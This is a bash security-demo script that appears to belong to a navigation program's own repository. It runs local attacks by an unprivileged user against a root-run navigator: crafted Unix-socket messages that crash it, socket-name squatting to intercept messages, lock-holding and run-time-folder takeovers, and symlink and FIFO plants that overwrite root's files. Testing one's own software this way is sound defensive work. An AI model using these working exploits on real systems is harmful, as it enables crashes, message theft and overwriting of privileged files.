#!/usr/bin/env bash
# The attacks of a second local user (uid 65534) on a navigator running as root, and files
# planted where it reads and writes, each against the demo data, headless. Run as root:
#   scripts/demo-security.sh [BUILD] [OUT]   (defaults: build, demo-security)
# Needs setpriv and python3 (the attacker's socket client). Writes OUT/report.txt.
set -uo pipefail
build=${1:-build}
out=${2:-demo-security}
here=$(cd "$(dirname "$0")/.." && pwd)
build=$(cd "$build" && pwd)
[ "$(id -u)" = 0 ] || { echo "run as root: the attacker is a child that becomes uid 65534"; exit 2; }
command -v setpriv > /dev/null && command -v python3 > /dev/null || { echo "needs setpriv and python3"; exit 2; }
rm -rf "$out"; mkdir -p "$out"; out=$(cd "$out" && pwd)
chmod 755 "$out"
host="$build/host/qdxhost"; dest="$build/tools/destsend/qdx-dest"
report="$out/report.txt"; : > "$report"
say() { printf '%s\n' "$*" | tee -a "$report"; }
# The stranger gets a plain PATH: root's own tool folders may be closed to other users.
stranger() { setpriv --reuid=65534 --regid=65534 --clear-groups env PATH=/usr/local/bin:/usr/bin:/bin "$@"; }
waitfor() { for _ in $(seq 100); do [ -e "$1" ] && return 0; sleep 0.1; done; echo "    (the stranger did not start)"; return 1; }

# The attacker's client: sends a message to every abstract socket of a process (the old
# datagram name and whatever /proc/net/unix lists for it), as a datagram and as a packet.
cat > "$out/send.py" <<'EOF'
import socket, sys, re
pid, msg = sys.argv[1], sys.argv[2].encode().decode("unicode_escape").encode("latin-1")
names = {"qdxnavi-window-" + pid}
for line in open("/proc/net/unix"):
    m = re.search(r"@(qdxnavi\S*)", line)
    if m and re.search(r"-%s(-|$)" % pid, m.group(1)): names.add(m.group(1))
for n in sorted(names):
    for kind in (socket.SOCK_DGRAM, socket.SOCK_SEQPACKET):
        s = socket.socket(socket.AF_UNIX, kind)
        try:
            if kind == socket.SOCK_DGRAM: s.sendto(msg, "\0" + n)
            else: s.connect("\0" + n); s.send(msg)
            print("    sent to %s (%s)" % (n, "datagram" if kind == socket.SOCK_DGRAM else "packet"))
        except OSError: pass
        s.close()
EOF
# A squatter: holds the old datagram names of the next process ids and keeps what comes.
cat > "$out/squat.py" <<'EOF'
import socket, sys, select
base, n, out = int(sys.argv[1]), int(sys.argv[2]), sys.argv[3]
socks = {}
top = int(open("/proc/sys/kernel/pid_max").read())
for i in range(n):
    p = (base + i) % top  # process ids wrap round
    s = socket.socket(socket.AF_UNIX, socket.SOCK_DGRAM)
    try: s.bind("\0qdxnavi-window-%d" % p); socks[s.fileno()] = (s, p)
    except OSError: s.close()
open(out + ".ready", "w").close()
while True:
    r, _, _ = select.select(list(socks), [], [], 8)
    if not r: break
    for fd in r:
        s, p = socks[fd]
        with open(out, "ab") as f: f.write(b"%d: " % p + s.recv(70000).replace(b"\0", b"").replace(b"\n", b" ") + b"\n")
EOF
chmod 644 "$out"/*.py

bash "$here/scripts/demo-startup.sh" "$build" "$out/startup" > /dev/null 2>&1 || { echo "demo-startup failed"; exit 1; }
ext="$out/startup/ext"  # the demo folder with the external destination switch on
code=$("$dest" code "$ext" 7.4246 43.7384)
sentence="(TNC,002,1,$code,x,A0,,,,,B0,,,H)"
u16=$(printf '%s' "$sentence" | iconv -t UTF-16LE | od -An -tx1 | tr -d ' \n' | sed 's/../\\x&/g')
script="$out/s.script"; printf 'wait 300\nkey ENTER\nwait 2500\nsnapshot after\nclose\n' > "$script"
fresh() {  # fresh NAME FROM: a program folder and a private run-time folder for one run
  rm -rf "$out/$1"; mkdir -p "$out/$1/run"; chmod 700 "$out/$1/run"; cp -r "$2" "$out/$1/program"
  rm -f "$out/$1/program/dest.tlf"; export QDX_RUNTIME_DIR="$out/$1/run"
}
navigator() {  # navigator NAME: starts it in the background, its pid in $nav
  "$host" --program "$out/$1/program" --display headless --script "$script" > "$out/$1/nav.log" 2>&1 &
  nav=$!; sleep 1.5
}
outcome() {  # outcome NAME: what the navigator's log shows
  grep -E "Segmentation|external destination|route planner: |brought to the front|message box|refused|does not start" \
    "$out/$1/nav.log" | sed 's/^/    /' | tee -a "$report" > /dev/null
}

say "== 1. uid 65534 posts the worker command with a made-up record address (post 1 1124 4030 4096)"
fresh a1 "$build/demo"; navigator a1
stranger python3 "$out/send.py" "$nav" 'post 1 1124 4030 4096' | tee -a "$report"
wait $nav; say "    navigator exit code $? (139: killed by a segmentation fault)"; outcome a1

say "== 2. uid 65534 sends a destination by copy data, the front request and a bad sentence"
fresh a2 "$ext"; navigator a2
stranger python3 "$out/send.py" "$nav" "copy 1 1\\n$u16\\x00\\x00" | tee -a "$report"
stranger python3 "$out/send.py" "$nav" 'front 1' > /dev/null
stranger python3 "$out/send.py" "$nav" 'copy 1 1\nx\x00\x00\x00' > /dev/null
wait $nav; say "    navigator exit code $?"; outcome a2

say "== 3. uid 65534 holds the socket names of the next process ids; root's qdx-dest sends"
fresh a3 "$ext"; mkdir -m 1777 "$out/a3/sq"
base=$(sh -c 'echo $$')
stranger python3 "$out/squat.py" $((base + 1)) 900 "$out/a3/sq/got" &
squatter=$!
waitfor "$out/a3/sq/got.ready"
navigator a3
"$dest" send WENDMARK_NAVI WENDMARK_NAVI "$sentence" 2>&1 | sed 's/^/    /' | tee -a "$report"
say "    qdx-dest exit code ${PIPESTATUS[0]}"
wait $nav; kill $squatter 2>/dev/null; wait $squatter 2>/dev/null
outcome a3
say "    the squatter received for the navigator's id: $(grep "^$nav: " "$out/a3/sq/got" 2>/dev/null | tr '\n' ' ' | cut -c1-100)"

say "== 4a. uid 65534 made the run-time folder first (0777, in a sticky parent); two navigators start"
rm -rf "$out/a4"; mkdir -p "$out/a4/xdg"; chmod 1777 "$out/a4/xdg"; cp -r "$build/demo" "$out/a4/program"
unset QDX_RUNTIME_DIR; export XDG_RUNTIME_DIR="$out/a4/xdg"
stranger sh -c "mkdir -m 0777 '$out/a4/xdg/qdxnavi'; chmod 0777 '$out/a4/xdg/qdxnavi'"
"$host" --program "$out/a4/program" --display headless --script "$script" > "$out/a4/nav1.log" 2>&1 & p1=$!
sleep 0.5
"$host" --program "$out/a4/program" --display headless --script "$script" > "$out/a4/nav2.log" 2>&1 & p2=$!
sleep 0.5
say "    running at once: $(ps -o pid= -p $p1,$p2 | wc -l)"
wait $p1; e1=$?; wait $p2; e2=$?; say "    exit codes $e1 and $e2"
grep -hE "ready|does not start" "$out/a4/nav1.log" "$out/a4/nav2.log" | sed 's/^/    /' | tee -a "$report" > /dev/null
unset XDG_RUNTIME_DIR

say "== 4b. the run-time folder is ours but 0777; uid 65534 holds the lock in it"
mkdir -m 0777 "$out/a4/open"; chmod 0777 "$out/a4/open"; export QDX_RUNTIME_DIR="$out/a4/open"
stranger python3 -c "
import fcntl, os, time
fd = os.open('$out/a4/open/mutex._TEMPLATEDLG_EXE_MUTEX_NAVI', os.O_RDWR | os.O_CREAT, 0o666)
fcntl.flock(fd, fcntl.LOCK_EX); open('$out/a4/open/held', 'w').close(); time.sleep(5)" &
holder=$!
waitfor "$out/a4/open/held"
"$host" --program "$out/a4/program" --display headless --script "$script" > "$out/a4/nav3.log" 2>&1
say "    navigator exit code $?"
sed 's/^/    /' "$out/a4/nav3.log" | tee -a "$report" > /dev/null
kill $holder 2>/dev/null; wait $holder 2>/dev/null

quick="$out/q.script"; printf 'wait 300\nkey ENTER\nwait 500\nsnapshot start\nclose\n' > "$quick"
run5() {  # run5 NAME PROGRAM [FRAMES]: one short run, its exit code reported
  local frames=()
  [ $# -ge 3 ] && frames=(--frames "$3")
  timeout 20 "$host" --program "$2" --display headless --script "$quick" "${frames[@]}" > "$out/a5/$1.log" 2>&1
  say "    exit code $? (124: still running after 20 s, killed)"
  grep -E "refused|not opened|not written" "$out/a5/$1.log" | sed 's/^/    /' | tee -a "$report" > /dev/null
}
rm -rf "$out/a5"; mkdir -p "$out/a5/run"; chmod 700 "$out/a5/run"; export QDX_RUNTIME_DIR="$out/a5/run"
for i in 1 2 3 4; do echo "root's secret $i" > "$out/a5/victim$i"; done

say "== 5a. NaviParams.tlf.tmp planted as a link to a file of root's"
cp -r "$build/demo" "$out/a5/p1"; ln -s "$out/a5/victim1" "$out/a5/p1/NaviParams.tlf.tmp"
run5 a "$out/a5/p1"
say "    victim: $(head -c 16 "$out/a5/victim1" | od -An -c | tr -s ' ' | head -1)"

say "== 5b. dest.tlf planted as a link (switch on), then as a FIFO"
cp -r "$ext" "$out/a5/p2"; rm -f "$out/a5/p2/dest.tlf"; ln -s "$out/a5/victim2" "$out/a5/p2/dest.tlf"
run5 b "$out/a5/p2"
say "    victim's first bytes: $(head -c 8 "$out/a5/victim2" | od -An -c | tr -s ' ')"
rm -f "$out/a5/p2/dest.tlf"; mkfifo "$out/a5/p2/dest.tlf"
run5 b2 "$out/a5/p2"

say "== 5c. raw GPS log on, its names of the next seconds planted as links"
cp -r "$build/demo" "$out/a5/p3"
{ grep -vE '^(#|10=)' "$here/tools/configbuild/demo-unit.slots" | sed 's/ *#.*//'; echo "10=1"; echo "6=5"; } > "$out/a5/slots"
"$build/tools/configbuild/qdx-configbuild" --in "$out/a5/slots" --out "$out/a5/p3/RES_800x480_C/NaviConfig.dll" > /dev/null
now=$(date +%s)
for i in $(seq 0 12); do ln -s "$out/a5/victim3" "$out/a5/p3/GPS_LOG_$(date -d @$((now + i)) +%Y%m%d_%H%M%S).LOG"; done
run5 c "$out/a5/p3"
say "    victim: $(head -c 60 "$out/a5/victim3" | tr '\r\n' '  ')"

say "== 5d. a frames folder made by uid 65534, start.png in it a link to a file of root's"
mkdir -m 1777 "$out/a5/shared"
stranger sh -c "mkdir -m 0777 '$out/a5/shared/frames'; ln -s '$out/a5/victim4' '$out/a5/shared/frames/start.png'"
run5 d "$out/a5/p1" "$out/a5/shared/frames"
say "    victim: $(head -c 8 "$out/a5/victim4" | od -An -c | tr -s ' ')"
say "== done: $report"
